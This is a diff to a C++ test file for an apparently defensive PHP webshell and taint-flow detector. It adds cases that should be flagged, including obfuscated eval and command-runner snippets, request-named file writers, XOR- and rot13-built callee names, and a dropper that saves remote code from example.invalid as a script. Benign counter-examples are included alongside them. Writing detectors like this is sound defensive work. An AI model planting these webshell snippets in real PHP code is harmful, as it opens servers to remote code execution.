@@ -55,6 +55,21 @@ TEST(PhpFlow, RequestDataReachingASinkIsBlack) {
       {"object property", "<?php class K { public $c; function run() { eval($this->c); } }\n"
                           "$k = new K; $k->c = $_POST['c']; $k->run();",
        Strength::kBlack},
+      {"writer to a request-named file under the script's directory",
+       "<?php $p = dirname(__FILE__) . '/' . $_POST['f']; $h = fopen($p, 'w');\n"
+       "$o = ''; $t = $_POST['d']; for ($i = 0; $i < strlen($t); $i += 2) $o .= chr(hexdec(substr($t, $i, 2)));\n"
+       "fwrite($h, $o);",
+       Strength::kBlack, "flow_php_request_file_write"},
+      {"invokable object as the callback",
+       "<?php class Runner { public function __invoke($p) { eval($p . ''); } }\n"
+       "$d = explode('|', base64_decode(file_get_contents('php://input')));\n"
+       "@call_user_func(new Runner(), $d[1]);",
+       Strength::kBlack, "flow_php_request_to_eval"},
+      {"request key called with its value", "<?php foreach ($_POST as $k => $v) { $k($v); }", Strength::kBlack,
+       "flow_php_request_callable"},
+      {"superglobal named in a literal list, keys spread into variables",
+       "<?php foreach (array('_POST') as $n) { foreach ($$n as $k => $v) { $$k = $v; } }\n$f = $k; $f($v);",
+       Strength::kBlack, "flow_php_request_callable"},
       {"list destructuring", "<?php list($a, $b) = array($_GET['a'], 1); exec($a);", Strength::kBlack},
       {"return of a user function", "<?php function g() { return $_POST['x']; } eval(g());", Strength::kBlack},
       {"parameter of a user function", "<?php function run($c) { system($c); } run($_GET['c']);",
@@ -144,6 +159,20 @@ TEST(PhpFlow, SinkNamesBuiltFromLiteralsAreFolded) {
       {"request supplies a runner's first letters",
        "<?php array_intersect_ukey(array($_REQUEST['k'] => 1), array(1), $_COOKIE['d'] . 'ert');", Strength::kBlack,
        "flow_php_request_completes_callable"},
+      {"callee a parenthesised built name",
+       "<?php $n = 'pxssthru'; (substr($n, 0, 1) . 'a' . substr($n, 2))($_GET['c']);", Strength::kBlack,
+       "flow_php_request_to_command"},
+      {"fixed /e replacement whose code reads request data",
+       "<?php $v = $_POST['q']; preg_replace('/x/e', '@' . str_rot13('riny') . '($v)', 'x');", Strength::kBlack,
+       "flow_php_request_to_eval"},
+      {"and of two literals", "<?php $f = 's{svgo' & 'w}wtem'; $f($_POST['x']);", Strength::kBlack},
+      {"bareword xored with a literal", "<?php $f = '18<7' ^ PKOR; $f .= 'rt'; $f($_POST['x']);", Strength::kBlack},
+      {"superglobal reached through a variable variable, indexed by a bareword",
+       "<?php $_ = ('.' ^ 'q') . 'GET'; ${$_}[_](${$_}[__]);", Strength::kBlack, "flow_php_request_callable"},
+      {"remote code saved as a script",
+       "<?php function fetch($u) { $c = curl_init($u); curl_setopt($c, CURLOPT_RETURNTRANSFER, 1); return curl_exec($c); }\n"
+       "$h = fopen($_SERVER['DOCUMENT_ROOT'] . '/helper.php', 'w'); fwrite($h, fetch('https://example.invalid/a'));",
+       Strength::kBlack, "flow_php_remote_dropper"},
       {"dropper writing a shell",
        "<?php file_put_contents('x.php', '<?php eval($_POST[1]); ?>');", Strength::kBlack,
        "flow_php_writes_shell"},
@@ -216,6 +245,13 @@ TEST(PhpFlow, LegitimateShapesStayClean) {
       {"page router with a fixed extension", "<?php include($_GET['page'] . '.php');", Strength::kNone},
       {"function table kept in a request array by an encoder",
        "<?php $_GET['t'] = explode('|', 'strtoupper|trim'); $_GET['t'][0]('x');", Strength::kNone},
+      {"fixed /e replacement that only formats",
+       "<?php echo preg_replace('/\\s+/e', 'strtoupper(\"x\")', $_GET['q']);", Strength::kNone},
+      {"notes saved under a request name with a fixed extension",
+       "<?php file_put_contents('notes/' . $_POST['name'] . '.txt', $_POST['body']);", Strength::kNone},
+      {"remote feed cached as data",
+       "<?php $feed = file_get_contents('https://example.invalid/news.xml');\n"
+       "file_put_contents(__DIR__ . '/cache/news.xml', $feed);", Strength::kNone},
       {"callable from a looked-up table",
        "<?php $cb = $handlers[$_POST['h']]; call_user_func($cb, $_POST);", Strength::kNone},
   });
@@ -278,6 +314,10 @@ TEST(PhpFlow, GateParsesOnlyWhatCanHoldAFlow) {
       {"<?php $a = array(5 => 'MSG_USERAUTH_REQUEST'); exec($cmd);", false},  // a constant's name
       {"<?php eval(unpack_code($a, $b));", true},                            // eval of a built value
       {"<?php $db->createFunction('g', $_GET['f']);", true},                 // SQLite user function
+      {"<?php (substr($n, 0, 1) . 'a')($_GET['c']);", true},                 // computed callee
+      {"<?php $a = (int) ($_GET['a']) + (string)($b);", false},              // casts, not calls
+      {"<?php forward_static_call_array($n, array($_REQUEST['q']));", true},  // more callback takers
+      {"<?php array_udiff($a, array($_POST['q']), $cb);", true},
   };
   for (const auto& c : cases) EXPECT_EQ(WorthParsing(Language::kPhp, c.code), c.want) << c.code;
 }
